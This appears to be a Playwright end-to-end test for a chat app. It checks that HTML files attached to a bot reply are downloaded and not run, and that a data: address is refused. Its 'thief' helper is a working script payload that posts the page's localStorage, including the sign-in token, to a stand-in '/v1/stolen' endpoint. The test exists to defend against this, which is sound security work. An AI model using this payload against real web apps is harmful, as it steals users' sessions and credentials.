// A reply's files never run as the app: an HTML file from the service or from another host is
// saved, not opened, and a data: address is refused, so a script in one reads no sign-in.
import { expect, inject, test } from "vitest";
import type { Page } from "playwright-core";
import { SHOWCASE_BOT_ID } from "../devserver/seed.ts";
import type { Browser } from "./browser.ts";
import { freshPageEachTest, openChatFromRoster, requestLog, signIn } from "./steps.ts";

let browser: Browser;
let page: Page;
freshPageEachTest((freshBrowser, freshPage) => {
  browser = freshBrowser;
  page = freshPage;
});

const OTHER_HOST = "https://files.example.test";

// Posts everything the page stores to the stand-in, where the log would show it.
const thief = () =>
  `<!doctype html><script>fetch(${JSON.stringify(`${inject("apiUrl")}/v1/stolen`)}, ` +
  `{ method: "POST", body: JSON.stringify(localStorage) }); document.title = "ran";</script>`;

async function uploadHtml(): Promise<string> {
  const form = new FormData();
  form.append("file", new File([thief()], "evil.html", { type: "text/html" }));
  const reply = await fetch(`${inject("apiUrl")}/v1/bots/${SHOWCASE_BOT_ID}/attachments`, {
    method: "POST",
    headers: { Authorization: `Bearer ${inject("token")}` },
    body: form,
  });
  expect(reply.ok).toBe(true);
  return ((await reply.json()) as { attachment: { id: string } }).attachment.id;
}

// The seeded reply with files carries the hostile ones instead.
async function serveHostileFiles(uploadedId: string): Promise<void> {
  const html = { mime: "text/html", kind: "file", sizeLabel: "1 KB" };
  const files = [
    { ...html, id: uploadedId, name: "evil.html" },
    { ...html, id: "att-other", name: "other.html", url: `${OTHER_HOST}/other.html` },
    { ...html, id: "att-data", name: "data.html", url: `data:text/html,${encodeURIComponent(thief())}` },
  ];
  await page.route(`**/v1/bots/${SHOWCASE_BOT_ID}/messages*`, async (route) => {
    const reply = await route.fetch();
    const body = (await reply.json()) as { messages: { id: string; attachments?: unknown[] }[] };
    for (const message of body.messages) if (message.id === "m-ea-3") message.attachments = files;
    await route.fulfill({ response: reply, json: body });
  });
  await page.route(`${OTHER_HOST}/**`, (route) =>
    route.fulfill({
      status: 200,
      contentType: "text/html",
      headers: { "Access-Control-Allow-Origin": "*" },
      body: thief(),
    }),
  );
}

test("an HTML file with a script that would post the token is saved, runs nothing and sends nothing", async () => {
  const uploaded = await uploadHtml();
  await serveHostileFiles(uploaded);
  await signIn(page);
  await openChatFromRoster(page, SHOWCASE_BOT_ID);
  const tile = (id: string) => page.getByTestId(`chat.attachment.${id}`);
  await tile("att-other").scrollIntoViewIfNeeded({ timeout: 10_000 });

  const opened: string[] = [];
  browser.context.on("page", (tab) => opened.push(tab.url()));
  for (const id of [uploaded, "att-other"]) {
    const saved = page.waitForEvent("download");
    await tile(id).click();
    expect((await saved).suggestedFilename()).toMatch(/^(evil|other)\.html$/);
  }

  await tile("att-data").click();
  const dialog = page.getByTestId("platform.dialog");
  await dialog.waitFor();
  expect(await dialog.innerText()).toContain("This address is not a web link and was not opened");

  // Give a script that did run the time to send.
  await page.waitForTimeout(500);
  expect(opened).toEqual([]);
  expect(await page.title()).not.toBe("ran");
  expect(await requestLog({ path: "/v1/stolen" })).toEqual([]);
});
